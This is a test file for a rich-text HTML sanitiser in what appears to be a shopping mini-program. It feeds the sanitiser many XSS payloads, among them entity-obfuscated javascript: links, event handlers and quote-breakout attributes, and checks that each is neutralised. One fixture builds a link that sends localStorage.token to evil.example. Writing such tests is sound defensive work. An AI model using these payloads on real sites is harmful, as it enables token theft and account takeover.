import { describe, expect, it } from 'vitest'
import { readFileSync, readdirSync, statSync } from 'node:fs'
import { join } from 'node:path'
import { sanitizeHtml, tappedLink } from '@/utils/sanitize-html'
import { serverLinkMove } from '@/components/rich-html/rich-html'
import { allNodes, viewerNodes, type Build, type ViewNode } from '../support/mp-html-reading'

/** What must never survive, however it was written. */
function assertInert(out: string) {
  expect(out).not.toMatch(/<\s*\/?\s*(script|iframe|frame|object|embed|form|svg\s[^>]*onload|style|base|meta|link|animate|set)\b/i)
  expect(out).not.toMatch(/\son[a-z]+\s*=/i)
  expect(out).not.toMatch(/(java|vb)script\s*:/i)
  expect(out).not.toMatch(/data:text/i)
}

describe('rich-text sanitiser: attacks', () => {
  it.each([
    ['iframe with javascript:', '<p>好茶</p><iframe src="javascript:alert(1)"></iframe>', '<p>好茶</p>'],
    ['iframe left open', '<p>a</p><iframe src="javascript:alert(1)">', '<p>a</p>'],
    ['img onerror', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['img onerror slash-separated', '<img/src="x"/onerror=alert(1)>', '<img src="x">'],
    ['svg onload', '<svg onload="alert(1)"><circle r="2"/></svg>', '<svg><circle r="2" /></svg>'],
    ['svg animate setting a javascript: href', '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
    ['a href javascript:', '<a href="javascript:alert(1)">去看看</a>', '<a>去看看</a>'],
    ['a href with entities and blanks', '<a href="jav&#x09;ascript&colon;alert(1)">x</a><a href=" &#106;avascript:alert(1)">y</a>', '<a>x</a><a>y</a>'],
    ['a href vbscript:', '<a href="VBScript:msgbox(1)">x</a>', '<a>x</a>'],
    ['form with a javascript: action', '<form action="javascript:alert(1)"><input name="q"><button>提交</button><span>说明</span></form>', '<span>说明</span>'],
    ['data:text/html address', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a><img src="data:text/html,<b>">', '<a>x</a><img>'],
    ['script in every spelling', '<ScRiPt>alert(1)</sCrIpT><script src=//x.example/a.js></script>ok', 'ok'],
    ['a script split around another', '<scr<script>alert(1)</script>ipt>alert(2)', '&lt;script>alert(2)'],
    ['object and embed', '<object data="javascript:alert(1)"><param name="a"></object><embed src="x.swf">', ''],
    ['style with expression and a javascript: url', '<p style="width:expression(alert(1))">a</p><p style="background:url(javascript:alert(1))">b</p>', '<p>a</p><p>b</p>'],
    ['a style element', '<style>body{background:url(javascript:alert(1))}</style><p>t</p>', '<p>t</p>'],
    ['comments hiding a script', '<!--><script>alert(1)</script>--><p>x</p>', '<p>x</p>'],
    ['meta refresh and base', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:/">t', 't'],
  ])('%s', (_n, html, expected) => {
    const out = sanitizeHtml(html)
    expect(out).toBe(expected)
    assertInert(out)
  })
})

describe('rich-text sanitiser: what the pages need is kept', () => {
  it.each([
    ['pictures, sizes and styles', '<p style="text-align:center;color:#e60012"><img src="https://cdn.example/a.jpg" width="750" style="display:block"></p>',
      '<p style="text-align:center;color:#e60012"><img src="https://cdn.example/a.jpg" width="750" style="display:block"></p>'],
    ['relative pictures (the description domain is prefixed later)', '<img src="/media/tea.jpg" alt="茶">', '<img src="/media/tea.jpg" alt="茶">'],
    ['a raster data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['links, tables and text with entities', '<a href="https://m.example/x?a=1&amp;b=2">链接</a><table><tr><td>1 &lt; 2</td></tr></table>',
      '<a href="#" data-href="https://m.example/x?a=1&amp;b=2">链接</a><table><tr><td>1 &lt; 2</td></tr></table>'],
    ['video with a poster', '<video src="https://cdn.example/v.mp4" poster="https://cdn.example/v.jpg" controls></video>',
      '<video src="https://cdn.example/v.mp4" poster="https://cdn.example/v.jpg" controls></video>'],
    ['plain text', '冲泡清香 5 < 6', '冲泡清香 5 &lt; 6'],
  ])('%s', (_n, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })

  it.each([null, undefined, 5, {}, ['<p>'], true])('a reply that is no text (%s) gives no HTML', (v) => {
    expect(sanitizeHtml(v)).toBe(typeof v === 'number' ? '5' : '')
  })

  it('an svg data picture is not kept (it may carry script)', () => {
    expect(sanitizeHtml('<img src="data:image/svg+xml;base64,PHN2Zz4=">')).toBe('<img>')
  })
})

describe('every rich-text view goes through the sanitiser', () => {
  const vueFiles = (dir: string): string[] => readdirSync(dir).flatMap((f) => {
    const p = join(dir, f)
    return statSync(p).isDirectory() ? vueFiles(p) : p.endsWith('.vue') ? [p] : []
  })

  it('no <mp-html> binds its content without sanitizeHtml, and no page uses v-html', () => {
    const offenders: string[] = []
    for (const file of vueFiles(join(__dirname, '../../src'))) {
      const src = readFileSync(file, 'utf8')
      if (/\bv-html\s*=/.test(src)) offenders.push(`${file}: v-html`)
      for (const m of src.matchAll(/<mp-html\b[^>]*?:content\s*=\s*"([^"]*)"/gs)) {
        if (!/^\s*sanitizeHtml\(/.test(m[1])) offenders.push(`${file}: ${m[1]}`)
      }
      for (const m of src.matchAll(/<mp-html\b(?![^>]*:content)[^>]*>/gs)) offenders.push(`${file}: ${m[0]}`)
    }
    expect(offenders).toEqual([])
  })
})

const BUILDS: Build[] = ['h5', 'app']
const UNSAFE_SCHEME = /(java|vb)script:|data:text/
/** An address as a scheme test reads it: no blanks or control characters, lower case. */
// eslint-disable-next-line no-control-regex -- control characters are what it strips
const key = (v: string) => v.replace(/[\u0000-\u0020\u007f-\u00a0\u2000-\u200f\u2028\u2029\u3000\ufeff]+/g, '').toLowerCase()

/** What the rich-text component itself makes of the sanitised text must be harmless in both builds. */
function assertViewerInert(out: string) {
  for (const build of BUILDS) {
    for (const node of allNodes(viewerNodes(out, build))) {
      const attrs = node.attrs ?? {}
      const addresses = [...Object.entries(attrs).filter(([k]) => k === 'href' || k.includes('src')).map(([, v]) => v ?? ''), ...(node.src ?? [])]
      for (const a of addresses) expect(key(a), `${build} <${node.name}> ${a}`).not.toMatch(UNSAFE_SCHEME)
      for (const a of [...(node.src ?? []), ...(node.name === 'img' ? [attrs.src ?? ''] : [])]) expect(a, `${build} media src`).not.toMatch(/["<]/)
      expect(key(attrs.style ?? ''), `${build} style`).not.toMatch(/position:fixed/)
      if (node.html) {
        // the App pastes this markup into its web view
        const doc = new DOMParser().parseFromString(node.html, 'text/html')
        const els = Array.from(doc.body.querySelectorAll('*'))
        expect(els.map((e) => e.tagName.toLowerCase()).filter((t) => t !== 'video' && t !== 'source'), `${build} video markup`).toEqual([])
        expect(els.flatMap((e) => Array.from(e.attributes).map((a) => a.name)).filter((n) => n.startsWith('on') && n !== 'onplay')).toEqual([])
      }
    }
    const tapped = allNodes(viewerNodes(out, build)).map((n) => tappedLink(n.attrs)).filter((v): v is string => v !== null)
    for (const t of tapped) expect(key(t)).toMatch(/^(https?:\/\/|\/[^/])/)
  }
}

describe('rich-text sanitiser: judged as the rich-text component decodes', () => {
  const link = (entity: string) => `<p>好茶</p><a href="${entity}avascript://x/%0afetch('//evil.example/?t='+localStorage.token)">查看</a>`
  it.each([
    ['&#106x;'], ['&#+106;'], ['&#65642;'], ['&#0x6a;'], ['&# 106;'], ['&#106.5;'], ['&#x1006a;'], ['&#106;'], ['&#x6a;'], ['&amp;#106;'],
  ])('a link spelled with %s never reads javascript:', (entity) => {
    const html = link(entity)
    // the fault: read as it is written today, the component decodes this into a javascript: link
    if (entity !== '&amp;#106;') expect(allNodes(viewerNodes(html, 'h5')).some((n) => key(n.attrs?.href ?? '').startsWith('javascript:'))).toBe(true)
    const out = sanitizeHtml(html)
    assertInert(out)
    assertViewerInert(out)
    expect(out).toContain('<a>查看</a>')
  })

  it.each([
    ['video src with an entity quote', '<video src="https://cdn.example/v.mp4&quot;><img src=x onerror=alert(1)>"></video>'],
    ['video src with a raw quote', `<video src='https://cdn.example/v.mp4"><img src=x onerror=alert(1)>'></video>`],
    ['source src with an entity quote', '<video controls><source src="https://cdn.example/v.mp4&quot;><img src=x onerror=alert(1)>"></video>'],
    ['source src with a raw quote', `<video controls><source src='v.mp4" onerror="alert(1)'></video>`],
    ['source src with a numeric quote', '<video><source src="v.mp4&#34;&#62;&#60;img src=x onerror=alert(1)&#62;"></video>'],
    ['img src with an entity quote', '<img src="x.png&quot;&gt;&lt;img src=x onerror=alert(1)&gt;">'],
    ['img src with a raw quote', `<img src='x.png"><svg onload=alert(1)>'>`],
    ['video poster with markup', '<video src="https://cdn.example/v.mp4" poster="p.jpg&quot;><img src=x onerror=alert(1)>"></video>'],
  ])('%s: the address is dropped', (_n, html) => {
    const out = sanitizeHtml(html)
    assertInert(out)
    assertViewerInert(out)
    for (const n of allNodes(viewerNodes(out, 'app'))) expect([...(n.src ?? []), n.attrs?.src ?? ''].join('')).not.toMatch(/["'<>]/)
  })

  it.each([
    ['a transparent full-screen link', '<a href="https://m.example/x" style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:999">x</a><p>正文</p>',
      '<a href="#" data-href="https://m.example/x" style="top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:999">x</a><p>正文</p>'],
    ['an escaped, entity-spelled or commented position', '<div style="posit\\69on: FIXED;color:red">a</div><div style="position&colon;fixed">b</div><div style="color:red;/**/position:/**/fixed">c</div>',
      '<div style="color:red">a</div><div style="fixed">b</div><div style="color:red">c</div>'],
    ['sticky too; other positions stay', '<div style="position:sticky;top:0">a</div><span style="position:relative;top:2px">b</span>',
      '<div style="top:0">a</div><span style="position:relative;top:2px">b</span>'],
  ])('%s', (_n, html, expected) => {
    const out = sanitizeHtml(html)
    expect(out).toBe(expected)
    assertViewerInert(out)
  })

  it.each(BUILDS)('the %s build reads back exactly what was judged', (build) => {
    const out = sanitizeHtml('<img src="https://cdn.example/a.jpg?w=1&amp;h=2&amp;amp;x"><p style="font-family:&quot;PingFang SC&quot;">t</p><a href="/pages/details/details?id=7&amp;from=a">d</a>')
    const nodes = allNodes(viewerNodes(out, build))
    const img = nodes.find((n) => n.name === 'img') as ViewNode
    expect(img.attrs?.src).toBe(build === 'h5' ? 'https://cdn.example/a.jpg?w=1&h=2&amp;x' : 'https://cdn.example/a.jpg?w=1&h=2&amp;x')
    expect(nodes.find((n) => n.name === 'a')?.attrs?.href).toBe('#')
    expect(tappedLink(nodes.find((n) => n.name === 'a')?.attrs)).toBe('/pages/details/details?id=7&from=a')
  })
})

describe('links in server HTML', () => {
  const tap = (html: string) => {
    const link = allNodes(viewerNodes(sanitizeHtml(html), 'h5')).find((n) => n.name === 'a')
    // the component opens what its href names by itself: a link keeps only the inert "#"
    expect([undefined, '#']).toContain(link?.attrs?.href)
    return serverLinkMove(link?.attrs)
  }
  it.each([
    ['a web address goes to the web view', '<a href="https://m.example/p?a=1&amp;b=2">x</a>', { path: '/subPackages/pages/webview_page/webview_page', query: { url: 'https://m.example/p?a=1&b=2' } }],
    ['http too (the web view judges the scheme)', '<a href="http://m.example/">x</a>', { path: '/subPackages/pages/webview_page/webview_page', query: { url: 'http://m.example/' } }],
    ['an app route goes to the router', '<a href="/subPackages/pages/store_detail/store_detail?id=3">x</a>', '/subPackages/pages/store_detail/store_detail?id=3'],
    ['mail and phone open nothing', '<a href="mailto:a@b.example">x</a>', null],
    ['a host without a scheme opens nothing', '<a href="//evil.example/x">x</a>', null],
    ['a relative file opens nothing', '<a href="next.html">x</a>', null],
    ['an anchor opens nothing', '<a href="#part2">x</a>', null],
    ['a link without a value opens nothing', '<a href>x</a>', null],
    ['a marker written by the server itself is dropped', '<a data-href="https://evil.example/">x</a>', null],
  ])('%s', (_n, html, move) => {
    expect(tap(html)).toEqual(move)
  })
})
